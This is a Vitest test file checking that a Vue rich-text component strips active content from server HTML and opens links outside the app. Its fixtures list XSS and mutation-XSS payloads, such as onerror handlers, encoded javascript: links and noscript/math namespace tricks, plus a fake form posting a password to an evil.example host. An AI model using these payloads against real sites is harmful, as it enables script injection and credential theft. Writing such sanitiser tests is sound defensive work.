// @vitest-environment jsdom
// DOMPurify needs a faithful DOM: happy-dom reports an empty nodeName through Node.prototype,
// which makes DOMPurify drop every element and stop walking the tree.
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { nextTick } from 'vue'
import { mount, type VueWrapper } from '@vue/test-utils'
import { setPlatform } from '../../platform'
import { createFakePlatform, type FakePlatform } from '../../platform/fake'
import RichText, { sanitizeHtml } from './RichText.vue'

let fake: FakePlatform
let wrapper: VueWrapper | undefined

beforeEach(() => {
  fake = createFakePlatform()
  setPlatform(fake.platform)
})
afterEach(() => {
  wrapper?.unmount()
  wrapper = undefined
  document.body.innerHTML = ''
})

async function settle(): Promise<void> {
  for (let i = 0; i < 4; i++) {
    await vi.dynamicImportSettled()
    await new Promise((r) => setTimeout(r, 0))
    await nextTick()
  }
}

async function show(html: string | null | undefined): Promise<HTMLElement> {
  wrapper = mount(RichText, { props: { html }, attachTo: document.body })
  await settle()
  const el = wrapper.find('.rich-text').element as HTMLElement
  expect(el.hasAttribute('data-ready')).toBe(true)
  return el
}

/** Everything in the shown tree that could run, submit, frame or restyle. */
function activeParts(root: Element): string[] {
  const found: string[] = []
  for (const el of root.querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase()
    if (['script', 'style', 'iframe', 'frame', 'object', 'embed', 'form', 'input', 'button', 'textarea', 'select', 'svg', 'math', 'base', 'meta', 'link'].includes(tag)) {
      found.push(`<${tag}>`)
    }
    for (const attr of el.attributes) {
      const name = attr.name.toLowerCase()
      const value = attr.value.replace(/[\s\u0000-\u001f]/g, '').toLowerCase()
      if (name.startsWith('on')) found.push(`${tag}[${name}]`)
      if (name === 'style' || name === 'srcdoc' || name === 'action' || name === 'formaction') found.push(`${tag}[${name}]`)
      if (/(^|,)(javascript|vbscript|data):/.test(value)) found.push(`${tag}[${name}=${attr.value}]`)
    }
  }
  return found
}

describe('rich text: nothing in server HTML stays active', () => {
  it.each([
    { name: 'a script element', html: '<p>好沙发</p><script>window.__xss = 1</script>', kept: '好沙发' },
    { name: 'a script split over a comment', html: '<p>好沙发</p><scr<!-- -->ipt>window.__xss=1</script>', kept: '好沙发' },
    { name: 'a picture with onerror', html: '<img src=x onerror="window.__xss = 1"><p>好沙发</p>', kept: '好沙发' },
    { name: 'an upper-case handler', html: '<IMG SRC=x ONERROR=alert(1)><p>好沙发</p>', kept: '好沙发' },
    { name: 'a javascript: link', html: '<a href="javascript:window.__xss=1">点我</a>', kept: '点我' },
    { name: 'an entity-encoded javascript: link', html: '<a href="&#106;ava&#x73;cript:alert(1)">点我</a>', kept: '点我' },
    { name: 'a javascript: link with blanks', html: '<a href=" java\tscript:alert(1)">点我</a>', kept: '点我' },
    { name: 'a vbscript: link', html: '<a href="vbscript:msgbox(1)">点我</a>', kept: '点我' },
    { name: 'an svg with onload', html: '<svg onload="window.__xss = 1"><circle r="4"/></svg><p>好沙发</p>', kept: '好沙发' },
    { name: 'an svg script', html: '<svg><script>window.__xss=1</script></svg><p>好沙发</p>', kept: '好沙发' },
    { name: 'a form with a field and a button', html: '<form action="https://evil.example/steal"><input name="pwd"><button formaction="https://evil.example">提交</button></form><p>好沙发</p>', kept: '好沙发' },
    { name: 'an iframe', html: '<iframe src="https://evil.example"></iframe><p>好沙发</p>', kept: '好沙发' },
    { name: 'an srcdoc iframe', html: '<iframe srcdoc="<script>parent.__xss=1</script>"></iframe><p>好沙发</p>', kept: '好沙发' },
    { name: 'an object and an embed', html: '<object data="x.swf"></object><embed src="x.swf"><p>好沙发</p>', kept: '好沙发' },
    { name: 'inline styles', html: '<p style="position:fixed;inset:0;background:red">好沙发</p><style>body{display:none}</style>', kept: '好沙发' },
    { name: 'a data: link', html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点我</a>', kept: '点我' },
    { name: 'a data: picture', html: '<img src="data:image/svg+xml,<svg onload=alert(1)>"><p>好沙发</p>', kept: '好沙发' },
    { name: 'a data: address in a srcset', html: '<img src="https://img.example.com/a.png" srcset="https://img.example.com/a2.png 2x, data:image/png;base64,AAAA 3x"><p>好沙发</p>', kept: '好沙发' },
    { name: 'a noscript title trick', html: '<noscript><p title="</noscript><img src=x onerror=alert(1)>">好沙发</p></noscript><p>好沙发</p>', kept: '好沙发' },
    { name: 'a math/style namespace trick', html: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math><p>好沙发</p>', kept: '好沙发' },
    { name: 'a base element', html: '<base href="javascript:alert(1)//"><a href="/x">点我</a>', kept: '点我' },
    { name: 'a meta refresh', html: '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><p>好沙发</p>', kept: '好沙发' },
  ])('$name is removed, the text stays', async ({ html, kept }) => {
    const el = await show(html)
    expect(activeParts(el)).toEqual([])
    expect(el.textContent).toContain(kept)
    // what is left of an attack is inert text at most, never an attribute value
    const values = [...el.querySelectorAll('*')].flatMap((e) => [...e.attributes].map((a) => a.value))
    expect(values.filter((v) => /__xss|alert\(|evil\.example|msgbox/.test(v))).toEqual([])
  })

  it('keeps ordinary markup: headings, paragraphs, lists, pictures and web links', async () => {
    const el = await show(
      '<h3>北欧沙发</h3><p>实木<b>框架</b></p><ul><li>质保：三年</li></ul>' +
        '<p><img src="https://img.example.com/p.png" alt="沙发" width="800" height="600"></p><a href="https://www.example.com/guide">保养指南</a>',
    )
    expect(el.querySelector('h3')?.textContent).toBe('北欧沙发')
    expect(el.querySelector('b')?.textContent).toBe('框架')
    expect(el.querySelector('li')?.textContent).toBe('质保：三年')
    const img = el.querySelector('img')!
    expect(img.getAttribute('src')).toBe('https://img.example.com/p.png')
    // pictures load when they come near the screen
    expect(img.getAttribute('loading')).toBe('lazy')
    expect(el.querySelector('a')?.getAttribute('href')).toBe('https://www.example.com/guide')
  })

  it.each([
    { name: 'an empty text', html: '' },
    { name: 'null', html: null },
    { name: 'nothing', html: undefined },
  ])('$name shows an empty block', async ({ html }) => {
    const el = await show(html)
    expect(el.innerHTML).toBe('')
  })

  it('a new description replaces the one shown', async () => {
    const el = await show('<p>第一版</p>')
    await wrapper!.setProps({ html: '<p>第二版</p><img src=x onerror=alert(1)>' })
    await settle()
    expect(el.textContent).toBe('第二版')
    expect(activeParts(el)).toEqual([])
  })

  it('sanitizeHtml and the component agree', async () => {
    const html = '<p onclick="x()">文</p><a href="javascript:x()">链</a>'
    const el = await show(html)
    expect(el.innerHTML).toBe(await sanitizeHtml(html))
    expect(await sanitizeHtml(html)).toBe('<p>文</p><a>链</a>')
  })
})

describe('rich text: links open outside the app', () => {
  it.each([
    { name: 'a web link', html: '<a href="https://www.example.com/guide?a=1&amp;b=2">保养指南</a>', opened: ['https://www.example.com/guide?a=1&b=2'] },
    { name: 'a phone link', html: '<a href="tel:4008001234">客服电话</a>', opened: ['tel:4008001234'] },
    { name: 'a link around a picture', html: '<a href="https://www.example.com/p"><img src="https://img.example.com/p.png" alt="图"></a>', opened: ['https://www.example.com/p'], tap: 'img' },
    { name: 'a link within the page', html: '<a href="#/pages/set/set">内部</a>', opened: [] },
    { name: 'a link whose javascript: address was removed', html: '<a href="javascript:alert(1)">点我</a>', opened: [] },
  ])('$name: the tap is handled here, the phone opens $opened', async ({ html, opened, tap }) => {
    const el = await show(html)
    const target = el.querySelector(tap ?? 'a') as HTMLElement
    const event = new MouseEvent('click', { bubbles: true, cancelable: true })
    target.dispatchEvent(event)
    expect(event.defaultPrevented).toBe(true)
    expect(fake.location.external).toEqual(opened)
  })

  it('a tap on plain text opens nothing and is left alone', async () => {
    const el = await show('<p>只是文字</p>')
    const event = new MouseEvent('click', { bubbles: true, cancelable: true })
    el.querySelector('p')!.dispatchEvent(event)
    expect(event.defaultPrevented).toBe(false)
    expect(fake.location.external).toEqual([])
  })
})
